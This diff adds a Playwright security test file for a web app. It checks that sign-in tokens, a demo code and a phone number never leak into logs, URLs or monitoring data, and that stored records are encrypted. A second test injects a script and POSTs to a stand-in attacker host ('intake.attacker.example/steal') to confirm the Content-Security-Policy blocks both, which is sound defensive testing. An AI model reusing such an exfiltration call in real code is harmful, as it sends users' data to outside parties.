@@ -1,0 +1,147 @@
+import type { Page } from '@playwright/test';
+
+import { expect, test } from './fixtures';
+import { DEMO_CODE, signInThroughApp } from './helpers';
+
+// The DIDO worker: two organisations, so the sign-in, both profile screens and several months all carry data.
+const NATIONAL = '0491570157';
+const FULL_NUMBER = '+61491570157';
+
+/** Every record of the app's secure store as it lies in IndexedDB: its address and its stored bytes. */
+async function recordsAtRest(page: Page): Promise<{ key: string; iv: number; text: string }[]> {
+  return page.evaluate(async () => {
+    const request = <T>(req: IDBRequest<T>) =>
+      new Promise<T>((resolve, reject) => {
+        req.onsuccess = () => resolve(req.result);
+        req.onerror = () => reject(req.error);
+      });
+    const db = await request(indexedDB.open('rovenna-secure-store'));
+    const records = (await request(db.transaction('values').objectStore('values').getAll())) as {
+      key: string;
+      iv: Uint8Array;
+      data: ArrayBuffer;
+    }[];
+    db.close();
+    return records.map((record) => ({
+      key: record.key,
+      iv: record.iv.length,
+      // Read as Latin-1 so that any plain text in the bytes would show as itself.
+      text: Array.from(new Uint8Array(record.data), (byte) => String.fromCharCode(byte)).join(''),
+    }));
+  });
+}
+
+/** Collects what a worker's secrets could leak into: console lines, request URLs, policy violations. */
+function watch(page: Page) {
+  const consoleLines: string[] = [];
+  const urls: string[] = [];
+  const tokens = new Set<string>();
+  const errors: string[] = [];
+  page.on('console', (message) => consoleLines.push(message.text()));
+  page.on('pageerror', (error) => errors.push(String(error)));
+  page.on('request', (request) => {
+    urls.push(request.url());
+    const authorization = request.headers()['authorization'];
+    if (authorization?.startsWith('Bearer ')) tokens.add(authorization.slice('Bearer '.length));
+  });
+  return { consoleLines, urls, tokens, errors };
+}
+
+test.beforeEach(async ({ page }) => {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
+    document.addEventListener('securitypolicyviolation', (event) =>
+      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
+    );
+  });
+});
+
+const violations = (page: Page) =>
+  page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);
+
+test('sign-in, months and sign-out leak no token, code or number, and keep only ciphertext at rest', async ({
+  page,
+  baseURL,
+}) => {
+  await fetch(`${baseURL}/__demo/intake`, { method: 'DELETE' });
+  const seen = watch(page);
+  await page.goto('/');
+  await signInThroughApp(page, NATIONAL);
+  await expect(page.getByTestId('calendar-title')).toHaveText('December 2026');
+  await page.getByRole('button', { name: 'Next month' }).click();
+  await expect(page.getByTestId('calendar-title')).toHaveText('January 2027');
+  await expect(page.getByTestId('itinerary-list')).toBeVisible();
+  expect(seen.tokens.size).toBeGreaterThan(0);
+
+  const secrets = [...seen.tokens, DEMO_CODE, FULL_NUMBER, FULL_NUMBER.slice(1), NATIONAL];
+  const atRest = await recordsAtRest(page);
+  expect(atRest.map((record) => record.key)).toEqual(
+    expect.arrayContaining(['auth', 'persist:root/auth', 'persist:root/user', 'persist:root/itinerary']),
+  );
+  for (const record of atRest) {
+    expect(record.iv).toBe(12);
+    for (const secret of [...secrets, 'isAuthenticated', 'accessToken', 'rosterDate', '{"']) {
+      expect(record.text, `entry "${record.key}" at rest`).not.toContain(secret);
+    }
+  }
+
+  await page.getByRole('button', { name: 'Open menu' }).click();
+  await page.getByText('Logout', { exact: true }).click();
+  await expect(page.getByLabel('Personal mobile number')).toBeVisible();
+  await expect
+    .poll(async () => (await recordsAtRest(page)).map((record) => record.key))
+    .not.toContain('auth');
+
+  expect(await violations(page)).toEqual([]);
+  // Leaving the page flushes the monitoring batch to the intake.
+  await page.goto('about:blank');
+  await expect
+    .poll(async () => (await (await fetch(`${baseURL}/__demo/intake`)).json()).entries.length)
+    .toBeGreaterThan(0);
+  const { entries } = (await (await fetch(`${baseURL}/__demo/intake`)).json()) as {
+    entries: { path: string; query: string; body: string }[];
+  };
+  const leaks = [
+    ['console', seen.consoleLines],
+    ['URL', seen.urls],
+    ['intake', entries.map((entry) => `${entry.path}?${entry.query} ${entry.body}`)],
+  ] as const;
+  for (const [where, texts] of leaks) {
+    for (const text of texts) {
+      for (const secret of secrets) expect(text, `${where}: ${text.slice(0, 200)}`).not.toContain(secret);
+    }
+  }
+  expect(seen.errors).toEqual([]);
+});
+
+test('the page refuses scripts and connections its policy does not name', async ({ page, baseURL }) => {
+  await page.goto('/');
+  await expect(page.getByLabel('Personal mobile number')).toBeVisible();
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("script-src 'self'");
+  expect(policy).toContain(`connect-src ${new URL(baseURL as string).origin}`);
+
+  const outcome = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.injected = true';
+    document.body.append(script);
+    const connection = await fetch('https://intake.attacker.example/steal', {
+      method: 'POST',
+      body: 'x',
+    }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    return { injected: (window as unknown as { injected?: boolean }).injected ?? false, connection };
+  });
+  expect(outcome).toEqual({ injected: false, connection: 'refused' });
+  await expect
+    .poll(() => violations(page))
+    .toEqual(
+      expect.arrayContaining([
+        expect.stringMatching(/^script-src-elem /),
+        expect.stringMatching(/^connect-src https:\/\/intake\.attacker\.example/),
+      ]),
+    );
+});
